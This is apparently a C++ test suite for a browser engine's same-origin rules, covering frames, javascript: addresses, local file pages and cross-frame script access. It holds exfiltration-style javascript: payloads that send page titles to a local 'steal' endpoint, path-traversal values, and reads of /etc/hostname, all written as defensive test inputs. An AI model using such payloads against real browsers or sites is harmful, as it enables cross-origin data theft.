// What a page may do to the pages of other origins: a javascript: address started by one page runs in a frame
// only when that frame's page has the same origin, whether it comes from a link, a form, a script or the
// frame's browser object; each local file is an origin of its own, and a local page frames, runs as script and
// takes style sheets only from files of its own folder and below; page script reaches the windows and
// documents of frames of its own origin only. The pages come from two servers, on 127.0.0.1 and 127.0.0.2.
#include <sys/stat.h>

#include <fstream>

#include "testsupport/BrowserTestSupport.h"
#include "testsupport/LocalServer.h"
#include "win/text.h"

using namespace zelora::test::html;

namespace {

class OriginTest : public ::testing::Test {
 protected:
  static void SetUpTestSuite() { setenv("no_proxy", "127.0.0.1,127.0.0.2", 1); }

  // A javascript: address that sends the title of the page it runs in to `to` (what an attacker would do).
  static std::string Steal(const LocalServer& to, const std::string& tag) {
    return "javascript:location.href='" + Narrow(to.Url("/steal?" + tag + "=")) + "'+document.title";
  }
  // The titles the pages sent to `server`, in order ("tag=title").
  static std::vector<std::string> Stolen(const LocalServer& server) {
    std::vector<std::string> out;
    for (const auto& r : server.RequestsFor("/steal")) out.push_back(r.query);
    return out;
  }
  static void Click(IWebBrowser2* b, const char16_t* id) {
    ComPtr<IHTMLElement> e = ElementIn(b, id);
    ASSERT_TRUE(e) << Narrow(id);
    e->click();
    Wait(b);
  }

  LocalServer home;                  // the page's own origin
  LocalServer other{"127.0.0.2"};    // another origin
};

TEST_F(OriginTest, JavascriptAddressesRunOnlyInFramesOfTheSameOrigin) {
  const std::string secret = Narrow(other.PageUrl(
      "<title>secret</title><a id=up target=_top href=\"" + Steal(other, "up") + "\">up</a>"));
  const std::string mine = Narrow(home.PageUrl("<title>mine</title>"));
  const std::string top = "<title>top</title>"
                          "<iframe name=f id=f src=\"" + secret + "\"></iframe>"
                          "<iframe name=g id=g src=\"" + mine + "\"></iframe>"
                          "<a id=cross target=f href=\"" + Steal(home, "cross") + "\">x</a>"
                          "<a id=same target=g href=\"" + Steal(home, "same") + "\">y</a>"
                          "<form action=\"" + Steal(home, "form") + "\" target=f><input type=submit id=go></form>";
  ComPtr<IWebBrowser2> b = NewBrowser();
  ASSERT_TRUE(Go(b.Get(), home.PageUrl(top)));
  ComPtr<IWebBrowser2> f = FrameOf(Doc(b.Get()).Get(), u"f");
  ASSERT_TRUE(f);
  ASSERT_EQ(Title(f.Get()), u"secret");

  // A link and a form of the page, and the framed page's link to the page around it: all refused.
  Click(b.Get(), u"cross");
  Click(b.Get(), u"go");
  Click(f.Get(), u"up");
  // The frame's browser object asked to run an address in the page around it.
  ComVariant code(zelora::win::Utf8ToWide(Steal(other, "browser"))), none, target(u"_top");
  EXPECT_EQ(f->Navigate2(&code, &none, &target, &none, &none), E_ACCESSDENIED);
  Wait(b.Get());
  EXPECT_EQ(Title(b.Get()), u"top");
  EXPECT_EQ(Title(f.Get()), u"secret");
  EXPECT_TRUE(Stolen(home).empty());
  EXPECT_TRUE(Stolen(other).empty());

  // The same address in a frame of the page's own origin runs there, and in a frame's own page it runs too.
  Click(b.Get(), u"same");
  ComVariant self(zelora::win::Utf8ToWide(Steal(other, "self")));
  EXPECT_EQ(f->Navigate2(&self, &none, &none, &none, &none), S_OK);
  Wait(b.Get());
  EXPECT_EQ(Stolen(home), std::vector<std::string>{"same=mine"});
  EXPECT_EQ(Stolen(other), std::vector<std::string>{"self=secret"});
}

TEST_F(OriginTest, ALocalPageFramesOnlyItsOwnFolderAndReadsNoOtherFile) {
  const std::string root = zelora::test::TempDir("origin");
  const std::string folder = root + "/site";
  ASSERT_EQ(mkdir(folder.c_str(), 0700), 0);
  ASSERT_EQ(mkdir((folder + "/sub").c_str(), 0700), 0);
  auto write = [](const std::string& path, const std::string& text) { std::ofstream(path) << text; };
  write(root + "/outside.html", "<title>outside</title>");
  write(root + "/secret.txt", "topsecret");
  write(folder + "/inside.html", "<title>inside</title>");
  write(folder + "/sub/deeper.html", "<title>deeper</title>");
  write(folder + "/page.html",
        "<title>page</title>"
        "<script>window.onerror = function (m, u, l) { alert(m + '|' + u + '|' + l); return true; }</script>"
        "<script src=../secret.txt></script>"
        "<iframe name=in id=in src=inside.html></iframe>"
        "<iframe id=sub src=sub/deeper.html></iframe>"
        "<iframe id=up src=../outside.html></iframe>"
        "<iframe id=etc src=file:///etc/hostname></iframe>"
        "<iframe id=dots src=sub/%2e%2e/%2e%2e/outside.html></iframe>"
        "<iframe id=back src=sub/..%5C..%5Coutside.html></iframe>"
        "<a id=read target=in href=\"" + Steal(home, "read") + "\">read</a>"
        "<a id=swap target=in href=file:///etc/hostname>swap</a>"
        "<a id=leave href=../outside.html>leave</a>");
  ComPtr<IWebBrowser2> b = NewBrowser();
  ASSERT_TRUE(Go(b.Get(), u"file://" + zelora::win::Utf8ToWide(folder + "/page.html")));
  ComPtr<IHTMLDocument2> doc = Doc(b.Get());
  const struct {
    const char16_t* frame;
    const char16_t* title;  // empty: the frame stays blank
  } frames[] = {{u"in", u"inside"}, {u"sub", u"deeper"}, {u"up", u""}, {u"etc", u""}, {u"dots", u""}, {u"back", u""}};
  for (const auto& f : frames) {
    SCOPED_TRACE(Narrow(f.frame));
    ComPtr<IWebBrowser2> frame = FrameOf(doc.Get(), f.frame);
    ASSERT_TRUE(frame);
    if (*f.title) EXPECT_EQ(Title(frame.Get()), f.title);
    else EXPECT_EQ(Location(frame.Get()), u"about:blank");
  }
  // Another file is not run as a script: the page hears nothing of it.
  std::vector<zelora::html::ScriptRecord> records;
  zelora::html::GetScriptRecords(b.Get(), &records);
  std::vector<std::u16string> alerts;
  for (const auto& r : records)
    if (r.kind == zelora::html::ScriptRecord::Kind::kAlert) alerts.push_back(r.code);
  EXPECT_EQ(alerts, std::vector<std::u16string>{});
  // Script of the page does not run in the page of a file beside it, and a link puts no other file into a frame.
  Click(b.Get(), u"read");
  Click(b.Get(), u"swap");
  EXPECT_EQ(Title(FrameOf(doc.Get(), u"in").Get()), u"inside");
  EXPECT_TRUE(Stolen(home).empty());
  // The page itself may be left for a file elsewhere.
  Click(b.Get(), u"leave");
  EXPECT_EQ(Title(b.Get()), u"outside");
}

// A local page takes script files and style sheets (linked, or imported by a sheet) only from its own folder and
// below: the values and styles of a file elsewhere never reach the page, whose script could send them anywhere.
TEST_F(OriginTest, ALocalPageTakesScriptsAndStyleSheetsOnlyFromItsOwnFolder) {
  const std::string root = zelora::test::TempDir("origin");
  const std::string folder = root + "/site";
  ASSERT_EQ(mkdir(folder.c_str(), 0700), 0);
  ASSERT_EQ(mkdir((folder + "/sub").c_str(), 0700), 0);
  auto write = [](const std::string& path, const std::string& text) { std::ofstream(path) << text; };
  write(root + "/values.js", "var secret = 'topsecret';");
  write(root + "/outside.css", "#a, #c { color: red }");
  write(root + "/late.css", "#b { color: red }");
  write(folder + "/sub/mine.js", "var mine = 'kept';");
  write(folder + "/sub/inside.css", "#b { color: green }");
  write(folder + "/sub/imports.css", "@import url(../../outside.css);");
  write(folder + "/page.html",
        "<title>page</title>"
        "<link rel=stylesheet href=../outside.css>"
        "<link rel=stylesheet href=sub/inside.css>"
        "<link rel=stylesheet href=sub/imports.css>"
        "<script src=../values.js></script>"
        "<script src=sub/..%5C..%5Cvalues.js></script>"
        "<script src=sub/mine.js></script>"
        "<p id=a>a</p><p id=b>b</p><p id=c>c</p>"
        "<script>alert(typeof secret + '|' + typeof mine)</script>"
        "<a id=late onclick=\"var l = document.createElement('link'); l.rel = 'stylesheet';"
        " l.href = '../late.css'; document.body.appendChild(l);\">late</a>");
  ComPtr<IWebBrowser2> b = NewBrowser();
  ASSERT_TRUE(Go(b.Get(), u"file://" + zelora::win::Utf8ToWide(folder + "/page.html")));
  std::vector<zelora::html::ScriptRecord> records;
  zelora::html::GetScriptRecords(b.Get(), &records);
  std::vector<std::u16string> alerts;
  for (const auto& r : records)
    if (r.kind == zelora::html::ScriptRecord::Kind::kAlert) alerts.push_back(r.code);
  EXPECT_EQ(alerts, std::vector<std::u16string>{u"undefined|string"});
  // A sheet that script links once the page is shown is taken under the same rule, long after the load.
  Click(b.Get(), u"late");
  const std::pair<const char16_t*, std::u16string> colors[] = {
      {u"a", u"#000000"}, {u"b", u"green"}, {u"c", u"#000000"}};
  for (const auto& [id, color] : colors) {
    ComPtr<IHTMLCurrentStyle> style;
    As<IHTMLElement2>(ElementIn(b.Get(), id).Get())->get_currentStyle(style.Out());
    ASSERT_TRUE(style);
    ComVariant value;
    style->get_color(value.Out());
    EXPECT_EQ(value.vt == VT_BSTR ? Str(value.bstrVal) : u"?", color) << Narrow(id);
  }
}

// Page script works across the frames of its own origin, by name, by index and through the frame's element, both
// ways, and never reaches into a frame of another origin, nor a frame of another origin into the page.
TEST_F(OriginTest, ScriptReachesTheFramesOfItsOwnOriginOnly) {
  const std::string far = Narrow(other.PageUrl(
      "<title>secret</title><p id=s>secret words</p>"
      "<script>var r = 'untouched'; try { parent.document.getElementById('out').innerHTML = 'stolen'; r = 'wrote'; }"
      " catch (e) { r = 'refused'; } document.getElementById('s').innerHTML = r;</script>"));
  const std::string kid = Narrow(home.PageUrl("<title>kid</title><p id=k>kid words</p>"));
  const std::string top = "<title>top</title><p id=out>top words</p>"
                          "<iframe name=kid id=kf src=\"" + kid + "\"></iframe>"
                          "<iframe name=far id=ff src=\"" + far + "\"></iframe>";
  ComPtr<IWebBrowser2> b = NewBrowser();
  ASSERT_TRUE(Go(b.Get(), home.PageUrl(top)));
  ComPtr<IWebBrowser2> farFrame = FrameOf(Doc(b.Get()).Get(), u"ff");
  ComPtr<IWebBrowser2> kidFrame = FrameOf(Doc(b.Get()).Get(), u"kf");
  ASSERT_TRUE(farFrame && kidFrame);
  EXPECT_EQ(Get(ById(Doc(farFrame.Get()).Get(), u"s").Get(), &IHTMLElement::get_innerText), u"refused");

  const struct {
    const char16_t* script;
    IWebBrowser2* in;  // where it runs
    const char16_t* out;  // what the page's "out" then says
  } cases[] = {
      {u"var k = document.getElementById('kf');"
       u"document.getElementById('out').innerHTML = [frames.kid === frames[0], k.contentWindow === frames['kid'],"
       u"  k.contentDocument.title, frames['kid'].document.getElementById('k').innerHTML, frames.length].join()",
       b.Get(), u"true,true,kid,kid words,2"},
      {u"var f = document.getElementById('ff');"
       u"document.getElementById('out').innerHTML = [f.contentWindow, f.contentDocument, frames.far, frames[1]].join()",
       b.Get(), u",,,"},
      {u"document.getElementById('kf').contentDocument.getElementById('k').innerHTML = 'written by the top'",
       b.Get(), u",,,"},
      {u"parent.document.getElementById('out').innerHTML = 'written by ' + top.frames[0].document.title",
       kidFrame.Get(), u"written by kid"},
  };
  for (const auto& c : cases) {
    ComVariant result;
    EXPECT_EQ(WindowOf(Doc(c.in).Get())->execScript(ComBstr(c.script), ComBstr(u"JavaScript"), result.Out()), S_OK)
        << Narrow(c.script);
    EXPECT_EQ(Get(ElementIn(b.Get(), u"out").Get(), &IHTMLElement::get_innerText), c.out) << Narrow(c.script);
  }
  EXPECT_EQ(Get(ById(Doc(kidFrame.Get()).Get(), u"k").Get(), &IHTMLElement::get_innerText), u"written by the top");
  EXPECT_EQ(Get(ById(Doc(farFrame.Get()).Get(), u"s").Get(), &IHTMLElement::get_innerText), u"refused");
}

TEST_F(OriginTest, AWindowHeldByScriptReachesNothingOnceItsFrameHasMovedOn) {
  const std::string far = Narrow(other.PageUrl("<title>secret</title><p id=s>secret words</p>"));
  const std::string kid = Narrow(home.PageUrl("<title>kid</title><p id=k>kid words</p>"));
  ComPtr<IWebBrowser2> b = NewBrowser();
  ASSERT_TRUE(Go(b.Get(), home.PageUrl("<title>top</title><p id=out>top words</p>"
                                       "<iframe name=kid id=kf src=\"" + kid + "\"></iframe>")));
  ComPtr<IWebBrowser2> kidFrame = FrameOf(Doc(b.Get()).Get(), u"kf");
  ASSERT_TRUE(kidFrame);
  ComVariant result;
  ComPtr<IHTMLWindow2> top = WindowOf(Doc(b.Get()).Get());
  ASSERT_EQ(top->execScript(ComBstr(u"var w = frames.kid"), ComBstr(u"JavaScript"), result.Out()), S_OK);
  // The frame moves on to a page of another origin; the top page still holds its old window.
  ASSERT_TRUE(Go(kidFrame.Get(), zelora::win::Utf8ToWide(far)));
  ASSERT_EQ(Title(kidFrame.Get()), u"secret");
  const std::u16string probe =
      u"var r = [typeof w.location, typeof w.frames, typeof w.parent];"
      u"try { w.alert('x'); w.location = 'javascript:parent.document.title=document.title'; w.setTimeout('1', 0);"
      u"  r.push('called'); } catch (e) { r.push('threw'); }"
      u"document.getElementById('out').innerHTML = r.join()";
  EXPECT_EQ(top->execScript(ComBstr(probe), ComBstr(u"JavaScript"), result.Out()), S_OK);
  EXPECT_EQ(Get(ElementIn(b.Get(), u"out").Get(), &IHTMLElement::get_innerText), u"undefined,undefined,undefined,called");
  Wait(b.Get());
  EXPECT_EQ(Title(b.Get()), u"top");
  EXPECT_EQ(Title(kidFrame.Get()), u"secret");
}

TEST_F(OriginTest, ScriptMarkupWrittenIntoAPageNeverRuns) {
  // The frame's script runs before its page's own: what it writes into the page is there when they start.
  const std::string kid = Narrow(home.PageUrl(
      "<script>var b = parent.document.getElementById('box');"
      "b.insertAdjacentHTML('beforeend', '<script>document.title += \\' adjacent\\'</scr' + 'ipt>');"
      "b.innerHTML += '<script>document.title += \\' inner\\'</scr' + 'ipt>';</script>"));
  ComPtr<IWebBrowser2> b = NewBrowser();
  ASSERT_TRUE(Go(b.Get(), home.PageUrl("<title>top</title><div id=box></div><iframe src=\"" + kid + "\"></iframe>"
                                       "<script>document.title += ' own'</script>")));
  EXPECT_EQ(Title(b.Get()), u"top own");
  EXPECT_NE(Get(ElementIn(b.Get(), u"box").Get(), &IHTMLElement::get_innerHTML).find(u"inner"), std::u16string::npos);
}

}  // namespace
